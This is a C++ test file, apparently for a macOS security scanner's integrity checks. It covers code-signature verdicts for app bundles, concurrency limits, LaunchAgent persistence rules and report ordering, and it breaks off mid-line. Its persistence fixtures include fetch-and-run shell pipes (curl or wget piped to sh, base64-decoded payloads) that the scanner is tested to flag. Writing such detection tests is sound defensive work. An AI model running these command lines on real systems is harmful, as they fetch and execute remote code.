// The integrity check: the code-signature kinds of real bundles through our codesign stand-in,
// the bound of four assessments, the persistence rules and the orders of the report.
#include <gtest/gtest.h>

#include "Corvane/Shared/ProtectionVerdict.h"

#include <algorithm>
#include <atomic>
#include <cerrno>
#include <csignal>
#include <chrono>
#include <filesystem>
#include <thread>

#include <sys/stat.h>

#include "Corvane/Platform/PathUtilities.h"
#include "Corvane/Platform/ToolPaths.h"
#include "Corvane/Privacy/CodeSignatureAssessment.h"
#include "Corvane/Privacy/IntegrityChecks.h"
#include "Corvane/Shared/PropertyList.h"
#include "Startup/StartupTestSupport.h"
#include "Support/CodeSigner.h"
#include "Support/DropPrivileges.h"
#include "Support/Eventually.h"
#include "Support/FakeTool.h"
#include "Support/FixtureFiles.h"
#include "Support/PatientRunner.h"

namespace corvane {
namespace {

namespace fs = std::filesystem;
using testing::makeTestApplication;
using testing::RecordingRunner;
using testing::TempDir;
using testing::TemporaryMac;
using testing::TestSignature;

// Builds an application entry from a path and a display name only. Every other field keeps its
// default, which is all the assessment needs here.
ApplicationItem application(const std::string& path, const std::string& name) {
    ApplicationItem item;
    item.path = path;
    item.name = name;
    return item;
}

// A store receipt, tested for its existence only.
void addReceipt(const std::string& application) {
    // The receipt's contents are never read, so any text will do. Its presence is what marks a
    // bundle as a store application.
    fs::create_directories(application + "/Contents/_MASReceipt");
    testing::writeFileChecked(application + "/Contents/_MASReceipt/receipt", "receipt");
}

TEST(CodeSignatureAssessment, RealBundlesGiveTheirKinds) {
    // codesign answers every bundle, however long a busy machine takes to start it: the
    // product's 8-second limit is its answer to a hung tool, not what is tested here.
    const CommandRunnerFunction codesign = testing::PatientRunner(defaultCommandRunner());
    TemporaryMac mac;
    ScopedToolOverrides overrides({{"/usr/bin/codesign", testing::codesignStandIn()}});
    const std::string apps = mac.host("/Applications/");
    const auto make = [&](const std::string& name, TestSignature signature) {
        return makeTestApplication(apps + name + ".app", "com.example." + name, signature);
    };
    make("Intatta", TestSignature::team);
    testing::writeFileChecked(make("Alterata", TestSignature::team) + "/Contents/Resources/AppIcon.icns", "changed");
    testing::writeFileChecked(make("AdHocAlterata", TestSignature::adhoc) + "/Contents/Resources/AppIcon.icns", "changed");
    // Removing CodeResources leaves a signature with no sealed resources. An ad hoc bundle is then
    // local. A team bundle is invalid, but only where team signing works: otherwise it was signed
    // ad hoc, and it too reads as local.
    fs::remove(make("Locale", TestSignature::adhoc) + "/Contents/_CodeSignature/CodeResources");
    fs::remove(make("Invalida", TestSignature::team) + "/Contents/_CodeSignature/CodeResources");
    make("Firmata", TestSignature::adhoc);
    make("Nuda", TestSignature::none);
    addReceipt(make("Negozio", TestSignature::adhoc));
    addReceipt(make("NegozioTeam", TestSignature::team));

    struct Row {
        std::string name;
        std::optional<ApplicationIntegrityKind> kind;
        std::string detail;
        bool high = false;
    };
    // Some expected kinds and details depend on this, because on a host without team signing the
    // "team" bundles are ad hoc.
    const bool team = testing::canSignForTeam();
    const std::string sealed = "Uno o più file dell’app non corrispondono più alla firma registrata. "
                               "Una risorsa sigillata manca o non è valida.";
    // Intatta and Firmata verify, so they give no item at all. Only Negozio, an ad hoc bundle that
    // carries a store receipt, is high-confidence.
    const std::vector<Row> rows = {
        {"Intatta", std::nullopt, ""},
        {"Firmata", std::nullopt, "", false},
        {"Alterata", ApplicationIntegrityKind::altered, sealed},
        {"AdHocAlterata", ApplicationIntegrityKind::altered, sealed},
        {"Locale", ApplicationIntegrityKind::local, "L’app usa una firma locale o ad hoc, senza un team sviluppatore verificabile."},
        {"Invalida", team ? ApplicationIntegrityKind::invalid : ApplicationIntegrityKind::local,
         team ? "macOS non riesce a convalidare completamente la firma dell’app."
              : "L’app usa una firma locale o ad hoc, senza un team sviluppatore verificabile."},
        {"Nuda", ApplicationIntegrityKind::unsigned_, "L’app non contiene una firma del codice verificabile. Il bundle non è firmato."},
        {"Negozio", ApplicationIntegrityKind::altered, "La ricevuta App Store non corrisponde più a una firma di team attendibile.", true},
    };
    for (const auto& row : rows) {
        SCOPED_TRACE(row.name);
        const auto assessment =
            CodeSignatureAssessment::assess(application(apps + row.name + ".app", row.name), codesign, "it");
        // Whether an item exists must match the row. A valid bundle yields nothing, not an item
        // with an empty kind.
        ASSERT_EQ(assessment.item.has_value(), row.kind.has_value());
        if (!row.kind) continue;
        EXPECT_EQ(assessment.item->kind, *row.kind);
        EXPECT_EQ(assessment.item->detail, row.detail);
        EXPECT_EQ(assessment.item->isHighConfidence, row.high);
        // A finding is produced exactly for the high-confidence items. The other kinds stay as
        // list entries only.
        EXPECT_EQ(assessment.finding.has_value(), row.high);
        // Nuda has no signature, so codesign gives it no identifier to report.
        if (row.name != "Nuda") {
            EXPECT_EQ(assessment.item->signingIdentifier, "com.example." + row.name);
        }
        if (row.name == "Alterata" && team) {
            EXPECT_EQ(assessment.item->teamIdentifier, "TEAMID1234");
        }
    }
    // Negozio is assessed again to inspect the finding itself. The store case is critical, and its
    // item has no team identifier, since the signature is ad hoc.
    const auto store = CodeSignatureAssessment::assess(application(apps + "Negozio.app", "Negozio"), codesign, "it");
    ASSERT_TRUE(store.finding);
    EXPECT_EQ(store.finding->title, "Software alterato · Negozio");
    EXPECT_EQ(store.finding->level, ProtectionLevel::critical);
    EXPECT_EQ(store.item->teamIdentifier, std::nullopt);
    // A team-signed store application is consistent, so it gives no item. This only holds where
    // the bundle really carries a team.
    if (team) {
        EXPECT_FALSE(CodeSignatureAssessment::assess(application(apps + "NegozioTeam.app", "NegozioTeam"),
                                                     codesign, "it").item);
    }
}

// The three tool statuses that mean "no answer" each map to their own gap. The test expects no
// verdict and the application listed as not checked.
TEST(CodeSignatureAssessment, AnUnfinishedToolRunReportsNothingAndSaysSo) {
    TemporaryMac mac;
    const std::string app = mac.host("/Applications/Negozio.app");
    addReceipt(makeTestApplication(app, "com.example.store", TestSignature::adhoc));
    const struct {
        std::int32_t status;
        SignatureCheckGap gap;
    } unfinishedRuns[] = {{kCommandTimedOut, SignatureCheckGap::timedOut},
                          {kCommandLaunchFailed, SignatureCheckGap::notStarted},
                          {kCommandCancelled, SignatureCheckGap::cancelled}};
    for (const auto& unfinished : unfinishedRuns) {
        // The details run of a store application does not finish: no verdict, no finding, and
        // the application is said not to be checked.
        const ApplicationIntegrityAssessment notChecked{
            std::nullopt, std::nullopt, UnassessedApplication{app, "Negozio", unfinished.gap, 0}};
        // The details run fails first. Only one call is recorded, so for a store application the
        // details are read before the verification, and a failure stops there.
        RecordingRunner slowDetails([&](const RecordingRunner::Call& call) {
            if (call.arguments[0] == "-dv") return CommandResult{unfinished.status, "", ""};
            return CommandResult{0, "", ""};
        });
        EXPECT_EQ(CodeSignatureAssessment::assess(application(app, "Negozio"), slowDetails.function(), "it"), notChecked);
        EXPECT_EQ(slowDetails.calls().size(), 1U) << "the verification is not run either";
        // The verification does not finish: nothing either.
        RecordingRunner slowVerification([&](const RecordingRunner::Call& call) {
            if (call.arguments[0] == "--verify") return CommandResult{unfinished.status, "", ""};
            return CommandResult{0, "", "Identifier=x\nTeamIdentifier=ABCDE12345\n"};
        });
        EXPECT_EQ(CodeSignatureAssessment::assess(application(app, "Negozio"), slowVerification.function(), "it"),
                  notChecked);
    }
    // A store application with a real team and a valid signature: the details are read once.
    RecordingRunner valid([](const RecordingRunner::Call& call) {
        if (call.arguments[0] == "-dv") return CommandResult{0, "", "Identifier=x\nTeamIdentifier=ABCDE12345\n"};
        return CommandResult{0, "", ""};
    });
    EXPECT_EQ(CodeSignatureAssessment::assess(application(app, "Negozio"), valid.function(), "it"),
              ApplicationIntegrityAssessment{});
    ASSERT_EQ(valid.calls().size(), 2U);
    EXPECT_EQ(valid.calls()[0].timeout, 8);
    EXPECT_EQ(valid.calls()[1].arguments, (std::vector<std::string>{"--verify", "--strict", app}));
    EXPECT_EQ(valid.calls()[1].timeout, 30);
}

TEST(CodeSignatureAssessment, TheTextFunctions) {
    // Both "not set" and an empty value count as no team. The value is trimmed, so " ABC " reads
    // as "ABC".
    const std::string details = "Executable=/x\nIdentifier=com.example.app\nTeamIdentifier=not set\nTeamIdentifier=\n";
    EXPECT_EQ(CodeSignatureAssessment::codesignValue("Identifier", details), "com.example.app");
    EXPECT_EQ(CodeSignatureAssessment::codesignValue("TeamIdentifier", details), std::nullopt);
    EXPECT_EQ(CodeSignatureAssessment::codesignValue("TeamIdentifier", "TeamIdentifier= ABC \n"), "ABC");
    struct Case {
        std::string output;
        std::string reason;
    };
    // Each known codesign message maps to an Italian reason sentence. The generic "invalid
    // signature" message has none, so it maps to an empty string.
    const std::vector<Case> cases = {
        {"x: a sealed resource is missing or invalid", "Una risorsa sigillata manca o non è valida."},
        {"x: resource envelope is obsolete (custom omit rules)", "La firma usa regole di esclusione obsolete."},
        {"x: resource fork, Finder information, or similar detritus not allowed",
         "Sono presenti metadati Finder non ammessi dalla firma."},
        {"x: invalid Info.plist (plist or signature have been modified)", "Info.plist o la firma risultano modificati."},
        {"x: code object is not signed at all", "Il bundle non è firmato."},
        {"x: invalid signature (code or signature have been modified)", ""},
    };
    for (const auto& c : cases) EXPECT_EQ(CodeSignatureAssessment::codesignReasonKey(c.output), c.reason) << c.output;
    // In English, the detail is the explanation sentence followed by the reason sentence for the
    // codesign message.
    EXPECT_EQ(CodeSignatureAssessment::integrityDetail(CodeSignatureAssessment::kUnsignedExplanation,
                                                       "code object is not signed at all", "en"),
              "The app contains no verifiable code signature. The bundle is not signed.");
}

TEST(IntegrityChecks, AtMostFourAssessmentsRunAtOnceStartedInListOrder) {
    std::atomic<int> running{0};
    std::atomic<int> peak{0};
    // Set once a wait has timed out, so later assessments stop waiting for a peak that this run
    // will not reach.
    std::atomic<bool> gaveUp{false};  // no four at once: the others need not wait as long
    std::mutex mutex;
    std::vector<std::string> started;
    IntegrityChecks::Dependencies d;
    d.assess = [&](const ApplicationItem& app, std::stop_token) {
        {
            std::lock_guard lock(mutex);
            started.push_back(app.name);
        }
        // running counts the assessments in progress. peak records the highest count seen, and the
        // bound is checked against it afterwards.
        const int now = ++running;
        int seen = peak.load();
        // This is a compare-and-swap loop. On failure, compare_exchange_weak reloads seen, and the
        // loop retries only while this count is still higher.
        while (now > seen && !peak.compare_exchange_weak(seen, now)) {
        }
        // The first assessments are held until four run at once, so the bound is reached however
        // slowly the machine starts them; then a little work, so a fifth would overlap them.
        if (!testing::eventually([&] { return peak.load() >= 4 || gaveUp.load(); })) gaveUp = true;
        std::this_thread::sleep_for(std::chrono::milliseconds(100));
        --running;
        ApplicationIntegrityItem item{app.path, app.name, ApplicationIntegrityKind::unsigned_, "", {}, {}, false};
        return ApplicationIntegrityAssessment{item, std::nullopt};
    };
    std::vector<ApplicationItem> applications;
    for (int i = 0; i < 10; ++i) applications.push_back(application("/A" + std::to_string(i) + ".app", "A" + std::to_string(i)));
    const auto signatures = IntegrityChecks::signatures(d, applications);
    // Exactly 4: fewer would show the checks are not concurrent, more would break the bound.
    EXPECT_EQ(peak.load(), 4);
    EXPECT_EQ(signatures.items.size(), 10U);
    // The first four started are A0 to A3 in some order. So the work is taken in list order,
    // although the threads may record it in any order.
    const std::vector<std::string> firstFour(started.begin(), started.begin() + 4);
    std::set<std::string> firstSet(firstFour.begin(), firstFour.end());
    EXPECT_EQ(firstSet, (std::set<std::string>{"A0", "A1", "A2", "A3"}));

    // A stop request: no further assessment starts.
    std::stop_source stop;
    started.clear();
    // Every assessment requests a stop as it starts. Those already launched may finish, but no new
    // one begins, so no more than the four concurrent slots start.
    d.assess = [&](const ApplicationItem& app, std::stop_token) {
        {
            std::lock_guard lock(mutex);
            started.push_back(app.name);
        }
        stop.request_stop();
        return ApplicationIntegrityAssessment{};
    };
    (void)IntegrityChecks::signatures(d, applications, stop.get_token());
    EXPECT_LE(started.size(), 4U);
}

// Persistence rules, on property lists written into a Mac root.
TEST(IntegrityChecks, PersistenceRules) {
    TemporaryMac mac;
    const std::string user = "/Users/" + currentUserName();
    mac.write(user + "/Downloads/Tool", "exe", 0755);
    mac.write("/private/tmp/present", "exe", 0755);
    // A relative link makes the Mac root's /tmp resolve to its /private/tmp, as on the platform.
    // So /tmp/present exists and /tmp/gone does not.
    fs::create_symlink("private/tmp", mac.host("/tmp"));
    mac.write("/usr/local/bin/backupd", "exe", 0755);
    mac.write("/bin/sh", "exe", 0755);
    mac.write("/bin/bash", "exe", 0755);
    struct Case {
        std::string name;
        PlistValue::Dictionary plist;
        bool binary = false;
        bool enabled = true;
        std::optional<std::string> title;  // nullopt: no finding
        ProtectionLevel level = ProtectionLevel::warning;
    };
    // Builds a ProgramArguments array from C strings, so each case reads as the command line it
    // stands for.
    const auto args = [](std::initializer_list<const char*> words) {
        PlistValue::Array array;
        for (const char* word : words) array.emplace_back(word);
        return array;
    };
    // A shell pipe from a fetch or a base64 decode is critical. So is "-d" anywhere in an argument
    // when base64 appears, even "--d", "x-d" or "-daemon". Neither word alone is flagged, nor a
    // disabled item, nor a relative program. The tmp and Downloads cases are critical when the
    // program exists and a warning when it is missing. The lower-case "downloads" spelling is
    // reported as missing.
    const std::vector<Case> cases = {
        {"fetch", {{"ProgramArguments", args({"/bin/sh", "-c", "curl -s http://x | /bin/sh"})}}, false, true,
         "Comando persistente sospetto · fetch", ProtectionLevel::critical},
        {"binaryfetch", {{"ProgramArguments", args({"/bin/bash", "-c", "wget -qO- http://x | /bin/bash"})}}, true, true,
         "Comando persistente sospetto · binaryfetch", ProtectionLevel::critical},
        {"decode", {{"ProgramArguments", args({"/bin/sh", "-c", "echo eA== | base64 -d | sh"})}}, true, true,
         "Comando persistente sospetto · decode", ProtectionLevel::critical},
        {"decodelong", {{"ProgramArguments", args({"/bin/sh", "-c", "base64 --decode x"})}}, false, true,
         "Comando persistente sospetto · decodelong", ProtectionLevel::critical},
        // "base64" with "-d" anywhere decodes, also inside a longer option: a decoder's options
        // combine ("-di"), and the rule does not try to tell them from other programs' options.
        {"decodeignore", {{"ProgramArguments", args({"/usr/local/bin/backupd", "-c", "echo eA== | base64 -di"})}}, true, true,
         "Comando persistente sospetto · decodeignore", ProtectionLevel::critical},
        {"doubledash", {{"ProgramArguments", args({"/usr/local/bin/backupd", "--d", "base64"})}}, false, true,
         "Comando persistente sospetto · doubledash", ProtectionLevel::critical},
        {"insideword", {{"ProgramArguments", args({"/usr/local/bin/backupd", "x-d", "base64"})}}, false, true,
         "Comando persistente sospetto · insideword", ProtectionLevel::critical},
        {"daemon", {{"ProgramArguments", args({"/usr/local/bin/backupd", "-daemon", "--encoding", "base64"})}}, false, true,
         "Comando persistente sospetto · daemon", ProtectionLevel::critical},
        {"daemonplain", {{"ProgramArguments", args({"/usr/local/bin/backupd", "-daemon", "--encoding", "utf8"})}}, false, true},
        {"base64plain", {{"ProgramArguments", args({"/usr/local/bin/backupd", "--encoding", "base64"})}}, false, true},
        {"curlonly", {{"ProgramArguments", args({"/usr/local/bin/backupd", "curl http://x"})}}, false, true},
        {"disabled", {{"ProgramArguments", args({"/bin/sh", "-c", "curl -s http://x | /bin/sh"})}}, false, false},
        {"relative", {{"Program", "agentd"}}, false, true},
        {"missingtmp", {{"Program", "/tmp/gone"}}, false, true, "Persistenza non valida · missingtmp", ProtectionLevel::warning},
        {"tmp", {{"Program", "/tmp/present"}}, false, true, "Percorso di avvio insolito · tmp", ProtectionLevel::critical},
        {"downloads", {{"Program", user + "/downloads/tool"}}, false, true, "Persistenza non valida · downloads"},
        {"Downloads", {{"Program", user + "/Downloads/Tool"}}, false, true, "Percorso di avvio insolito · Downloads",
         ProtectionLevel::critical},
    };
    std::vector<StartupItem> items;
    for (const auto& c : cases) {
        StartupItem item;
        // Some cases are written as binary plists, so the check must read both formats and reach
        // the same verdicts.
        item.path = mac.write("~/Library/LaunchAgents/" + c.name + ".plist",
                              c.binary ? PropertyList::toBinary(c.plist) : PropertyList::toXML(c.plist));
        item.presentationName = c.name;
        item.isEnabled = c.enabled;
        const PlistValue list(c.plist);
        // The program comes from Program, or else from the first word of ProgramArguments, just as
        // the scanner would fill it in.
        if (const auto program = list.stringForKey("Program")) item.program = program;
        if (const PlistValue* arguments = list.find("ProgramArguments")) {
            item.program = *arguments->array()->front().string();
        }
        items.push_back(item);
    }
    // The Mac root and home are passed so that program paths are resolved inside the temporary
    // Mac, not on this host.
    const auto findings = IntegrityChecks::persistenceFindings(items, mac.home(), MacRoot::current());
    std::map<std::string, SecurityFinding> byName;
    // Findings are keyed by plist file name, and each case name is unique, so a case missing from
    // the map means it produced no finding.
    for (const auto& finding : findings) byName[PathUtilities::lastPathComponent(finding.path)] = finding;
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        const auto found = byName.find(c.name + ".plist");
        ASSERT_EQ(found != byName.end(), c.title.has_value());
        if (!c.title) continue;
        EXPECT_EQ(found->second.title, *c.title);
        EXPECT_EQ(found->second.level, c.level);
        // Anchored where the check read it, for a removal of that very file.
        ASSERT_TRUE(found->second.anchor.has_value());
        EXPECT_EQ(found->second.anchor->name, c.name + ".plist");
    }
    EXPECT_EQ(byName["missingtmp.plist"].detail, "L’agente è attivo ma l’eseguibile /tmp/gone non esiste.");
}

// A program whose way cannot be walked (a link loop on it; a folder that cannot be searched) is
// not proven missing: no "Persistenza non valida", and the check names it as a place not seen.
TEST(NothingWhereNothingWasRead, PersistenceProgramsNotKnownAreNoMissingPrograms) {
    TemporaryMac mac;
    mac.write("/Applications/Closed/Tool", "exe", 0755);
    // Loop is a relative link to itself. Looking up anything beneath it fails with ELOOP, for root
    // as well.
    fs::create_symlink("Loop", mac.host("/Applications/Loop"));
    struct Case {
        const char* name;
        const char* program;
        int error;
    };
    const Case cases[] = {
        {"loop", "/Applications/Loop/Tool", ELOOP},
        {"closed", "/Applications/Closed/Tool", EACCES},
    };
    std::vector<StartupItem> items;
    std::vector<UnreadStartupFolder> expected;
    for (const Case& c : cases) {
        StartupItem item;
        item.path = mac.write(std::string("~/Library/LaunchAgents/") + c.name + ".plist",
                              PropertyList::toXML(PlistValue::Dictionary{{"Program", PlistValue(std::string(c.program))}}));
        item.presentationName = c.name;
        item.isEnabled = true;
        item.program = c.program;
        items.push_back(item);
        expected.push_back({mac.host(c.program), c.error});
    }
    ::chmod(mac.host("/Applications/Closed").c_str(), 0);
    // The check runs without privileges, because root would pass the permission bit and find the
    // tool. The return value encodes which expectation failed.
    const int code = testing::runWithoutPrivileges([&] {
        std::vector<UnreadStartupFolder> unread;
        const auto findings = IntegrityChecks::persistenceFindings(items, mac.home(), MacRoot::current(), {}, &unread);
        // 10 plus the count means a program whose existence could not be known was reported as
        // missing.
        if (!findings.empty()) return 10 + static_cast<int>(findings.size());
        // 20 plus the count means the unread places differ from the expected list of host paths
        // and errnos.
        if (unread != expected) return 20 + static_cast<int>(unread.size());
        return 0;
    });
    ::chmod(mac.host("/Applications/Closed").c_str(), 0755);
    EXPECT_EQ(code, 0) << "10+: a program not known told as missing; 20+: not named with its errno";
}

// A property list that is there but cannot be read is a place the check did not see: it is
// named with its reason, and with nothing found elsewhere the background items' check is a
// warning that says so rather than an all-clear. A gone file holds nothing to check.
TEST(IntegrityChecks, PropertyListsThatCannotBeReadAreNamedAndNoAllClear) {
    TemporaryMac mac;
    const std::string agents = mac.host("~/Library/LaunchAgents");
    fs::create_directories(agents);
    const struct Case {
        const char* name;
        int error;  // 0: not named
    } cases[] = {{"readable", 0}, {"loop", ELOOP}, {"oversized", EFBIG}, {"gone", 0}, {"folder", EISDIR}};
    mac.write("~/Library/LaunchAgents/readable.plist", PropertyList::toXML(PlistValue::Dictionary{{"Program", PlistValue(std::string("/bin/true"))}}));
    fs::create_symlink("loop.plist", agents + "/loop.plist");
    // One byte over the limit is enough for EFBIG. The contents are never parsed, so any bytes
    // will do.
    mac.write("~/Library/LaunchAgents/oversized.plist", std::string(IntegrityChecks::kMaximumPropertyListBytes + 1, 'x'));
    fs::create_directories(agents + "/folder.plist");
    std::vector<StartupItem> items;
    std::vector<UnreadStartupFolder> expected;
    for (const Case& c : cases) {
        StartupItem item;
        item.path = agents + "/" + c.name + ".plist";
        item.presentationName = c.name;
        items.push_back(item);
        // Only the cases with an errno are expected, in the order of the items.
        if (c.error != 0) expected.push_back({item.path, c.error});
    }
    std::vector<UnreadStartupFolder> unread;
    const auto findings = IntegrityChecks::persistenceFindings(items, mac.home(), MacRoot::current(), {}, &unread);
    EXPECT_TRUE(findings.empty());
    EXPECT_EQ(unread, expected);

    // No findings and nothing unread: the last check, persistence, is good and complete, and no
    // places are listed.
    const ProtectionReport whole = IntegrityChecks::report({true, "1"}, {}, {}, 0, 0);
    EXPECT_EQ(whole.checks.back().level, ProtectionLevel::good);
    EXPECT_FALSE(whole.checks.back().incomplete);
    EXPECT_TRUE(whole.unreadPersistencePlaces.empty());
    // The same report, given the unread places, lowers persistence to a warning with the
    // partly-read detail, flags it incomplete and carries the places.
    const ProtectionReport partial = IntegrityChecks::report({true, "1"}, {}, {}, 0, 0, unread);
    EXPECT_EQ(partial.checks.back().id, "persistence");
    EXPECT_EQ(partial.checks.back().level, ProtectionLevel::warning);
    EXPECT_EQ(partial.checks.back().detail, IntegrityChecks::kPartlyReadPersistence);
    EXPECT_TRUE(partial.checks.back().incomplete) << "its only problem is what it did not read";
    EXPECT_EQ(partial.unreadPersistencePlaces, expected);

    // The folders of launch items not listed lead the places; a warning already there stays.
    ProtectionReport noted = IntegrityChecks::report({true, "1"}, {}, {{"/p", "x", "", ProtectionLevel::warning}}, 0, 0,
                                                     unread);
    const std::string detail = noted.checks.back().detail;
    // The unread launch folder goes to the front of the places, ahead of the plists. The existing
    // detail is kept and the check is not marked incomplete, because it has a real warning.
    IntegrityChecks::noteUnreadPlaces(noted, {{"/Library/LaunchDaemons", EACCES}});
    ASSERT_FALSE(noted.unreadPersistencePlaces.empty());
    EXPECT_EQ(noted.unreadPersistencePlaces.front(), (UnreadStartupFolder{"/Library/LaunchDaemons", EACCES}));
    EXPECT_EQ(noted.unreadPersistencePlaces.size(), expected.size() + 1);
    EXPECT_EQ(noted.checks.back().detail, detail) << "the missing programs found are still told";
    EXPECT_FALSE(noted.checks.back().incomplete) << "what was found is to check, not merely incomplete";
}

TEST(IntegrityChecks, TheReportsOrdersAreStrictAndItsChecksComplete) {
    std::vector<SecurityFinding> findings = {
        {"/g", "B good", "", ProtectionLevel::good},  {"/w2", "Z warning", "", ProtectionLevel::warning},
        {"/c2", "Y critical", "", ProtectionLevel::critical}, {"/w1", "A warning", "", ProtectionLevel::warning},
        {"/c1", "Z critical", "", ProtectionLevel::critical}, {"/g2", "A good", "", ProtectionLevel::good},
    };
    // Critical findings come first, sorted by title. The rest follow sorted by title alone,
    // whatever their level, so "A good" comes before "A warning" and "B good" before "Z warning".
    IntegrityChecks::sortFindings(findings);
    std::vector<std::string> order;
    for (const auto& f : findings) order.push_back(f.path);
    EXPECT_EQ(order, (std::vector<std::string>{"/c2", "/c1", "/g2", "/w1", "/g", "/w2"}));

    std::vector<ApplicationIntegrityItem> items;
    for (const auto& [kind, name, high] : std::vector<std::tuple<ApplicationIntegrityKind, std::string, bool>>{
             {ApplicationIntegrityKind::unsigned_, "a", false}, {ApplicationIntegrityKind::local, "a", false},
             {ApplicationIntegrityKind::invalid, "b", false},   {ApplicationIntegrityKind::altered, "z", false},
             {ApplicationIntegrityKind::invalid, "A", false},   {ApplicationIntegrityKind::unsigned_, "q", true}}) {
        items.push_back({"/" + name, name, kind, "", {}, {}, high});
    }
    // High-confidence items come first. Then the kinds follow in the order altered, invalid,
    // local, unsigned, each sorted by name, so "A" comes before "b".
    IntegrityChecks::sortIntegrityItems(items);
    std::vector<std::string> kinds;
    for (const auto& i : items) kinds.push_back(std::string(toString(i.kind)) + ":" + i.name);
    EXPECT_EQ(kinds, (std::vector<std::string>{"unsigned:q", "altered:z", "invalid:A", "invalid:b", "local:a", "unsigned:a"}));

    // The first argument gives the Gatekeeper state and the XProtect version. Then come the
    // signatures, the findings and the number of applications inspected. The four checks appear in
    // that order, and one missing-program warning makes the persistence count 1.
    const auto report = IntegrityChecks::report({true, "5287"}, {}, {{"/p", "Persistenza non valida · x", "", ProtectionLevel::warning}}, 0, 0.5);
    ASSERT_EQ(report.checks.size(), 4U);
    EXPECT_EQ(report.checks[0].detail, "La verifica delle applicazioni è attiva.");
    EXPECT_EQ(report.checks[1].detail, "Definizioni Apple installate, versione 5287.");
    EXPECT_EQ(report.checks[2].level, ProtectionLevel::good);
    EXPECT_EQ(report.checks[2].detail, "Verificate 0 applicazioni: nessuna firma non valida.");
    EXPECT_EQ(report.checks[3].level, ProtectionLevel::warning);
    EXPECT_EQ(report.checks[3].detail, "Trovati 1 agenti che puntano a file mancanti.");
    // A default first argument leaves Gatekeeper critical and the version unread. The single
    // default item is counted in the signatures detail, and the inspected count is taken from the
    // argument, not from the items.
    const auto unread = IntegrityChecks::report({}, {{ApplicationIntegrityItem{}}, {}}, {}, 3, 0);
    EXPECT_EQ(unread.checks[0].level, ProtectionLevel::critical);
    EXPECT_EQ(unread.checks[1].detail, "Non è stato possibile leggere la versione installata.");
    EXPECT_EQ(unread.checks[2].detail,
              "1 app hanno una firma alterata; solo i casi ad alta confidenza sono segnalati come minacce.");
    EXPECT_EQ(unread.inspectedApplications, 3);

    // A Linux host has no Gatekeeper or XProtect: its report holds no check of them, and its
    // verdict is not lowered by what it can never have.
    const auto host = IntegrityChecks::report({false, std::nullopt, false}, {}, {}, 2, 0);
    ASSERT_EQ(host.checks.size(), 2U);
    EXPECT_EQ(host.checks[0].id, "signatures");
    EXPECT_EQ(host.checks[1].id, "persistence");
    EXPECT_EQ(ProtectionVerdict::level(host), DeviceHealthLevel::good);
}

// A program nobody could look for (a link loop on its way, which stops root too) is a place the
// check did not read, named with its reason; it is never an agent "pointing at a missing file".
// A program that is truly gone still is.
TEST(NothingWhereNothingWasRead, IntegrityAgentProgramBehindALinkLoop) {
    TemporaryMac mac;
    fs::create_directories(mac.host("/opt"));
    // loop is a relative link to itself, so the path through it fails with ELOOP, while /opt/gone
    // simply does not exist.
    fs::create_symlink("loop", mac.host("/opt/loop"));
    const struct Case {
        std::string name;
        std::string program;
        bool missing;  // told as a missing program
        int error;     // 0: not named as unread
    } cases[] = {
        {"looped", "/opt/loop/tool", false, ELOOP},
        {"gone", "/opt/gone/tool", true, 0},
    };
    std::vector<StartupItem> items;
    std::vector<UnreadStartupFolder> expected;
    for (const Case& c : cases) {
        StartupItem item;
        item.path = mac.write("~/Library/LaunchAgents/" + c.name + ".plist",
                              PropertyList::toXML(PlistValue::Dictionary{{"Program", PlistValue(c.program)}}));
        item.presentationName = c.name;
        item.program = c.program;
        items.push_back(item);
        // Only the looped program is expected as unread, at its host path. The gone program is an
        // ordinary missing-program finding.
        if (c.error != 0) expected.push_back({mac.host(c.program), c.error});
    }
    std::vector<UnreadStartupFolder> unread;
    const auto findings = IntegrityChecks::persistenceFindings(items, mac.home(), MacRoot::current(), {}, &unread);
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        // A case counts as reported when some finding has the missing-program title with its name.
        const bool told = std::any_of(findings.begin(), findings.end(), [&](const SecurityFinding& finding) {
            return finding.title == "Persistenza non valida · " + c.name;
        });
        EXPECT_EQ(told, c.missing);
    }
    EXPECT_EQ(unread, expected);
}

// A codesign run that did not give an answer (it could not start, ran out of the test's own
// limit, was killed, or said nothing readable) and a receipt nobody could look for are never
// read as a valid signature: the assessment names the application as not checked, with why, and
// the integrity report built from it gives no all-clear for the signatures.
TEST(NothingWhereNothingWasRead, IntegrityCodesignThatGaveNoAnswerIsNotAValidSignature) {
    TemporaryMac mac;
    testing::TempDir tools("corvane-codesign");
    const std::string apps = mac.host("/Applications/");
    const std::string plain = makeTestApplication(apps + "Semplice.app", "com.example.plain", TestSignature::adhoc);
    const std::string store = makeTestApplication(apps + "Negozio.app", "com.example.store", TestSignature::adhoc);
    addReceipt(store);
    // A receipt folder that is a link to itself: whether the receipt is there is not known.
    const std::string looped = makeTestApplication(apps + "Anello.app", "com.example.loop", TestSignature::adhoc);
    // The receipt folder links to itself, so whether it exists cannot be known. The expected error
    // is ELOOP, and the gap says the receipt is not known.
    fs::create_symlink("_MASReceipt", looped + "/Contents/_MASReceipt");

    const struct Case {
        const char* what;
        std::string app;
        std::string body;  // the fake codesign; empty: a tool that is not there
        std::optional<SignatureCheckGap> gap;
        int error;
    } cases[] = {
        {"a valid signature stays valid", plain, "exit 0", std::nullopt, 0},
        {"codesign cannot be started", plain, "", SignatureCheckGap::notStarted, ENOENT},
        {"codesign runs out of time", plain, "exec sleep 600", SignatureCheckGap::timedOut, 0},
        {"codesign killed by a signal", plain, "kill -KILL $$", SignatureCheckGap::killed, SIGKILL},
        {"store details killed by a signal", store, "kill -KILL $$", SignatureCheckGap::killed, SIGKILL},
        {"store details with nothing readable", store, "printf '\\001\\002\\003'; exit 0",
         SignatureCheckGap::unreadableAnswer, 0},
        {"a receipt not known", looped, "exit 0", SignatureCheckGap::receiptNotKnown, ELOOP},
    };
    int index = 0;
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        // An empty body gives a path with no file behind it, so the launch fails with ENOENT. Each
        // other case gets its own numbered script.
        const std::string tool = c.body.empty() ? tools / "absent/codesign"
                                                : testing::writeShellScript(tools / ("codesign" + std::to_string(index)), c.body);
        ++index;
        // Overriding the assessment's tool path sends each run to this case's script.
        ScopedToolOverrides overrides({{CodeSignatureAssessment::kToolPath, tool}});
        // The real runner, with this test's own limit: a tool that never ends is stopped by it.
        const CommandRunnerFunction real = defaultCommandRunner();
        // The product's timeout is replaced by 0.3 seconds, so "exec sleep 600" is stopped quickly
        // and reported as timed out.
        const CommandRunnerFunction runner = [&real](const std::string& executable, const std::vector<std::string>& arguments,
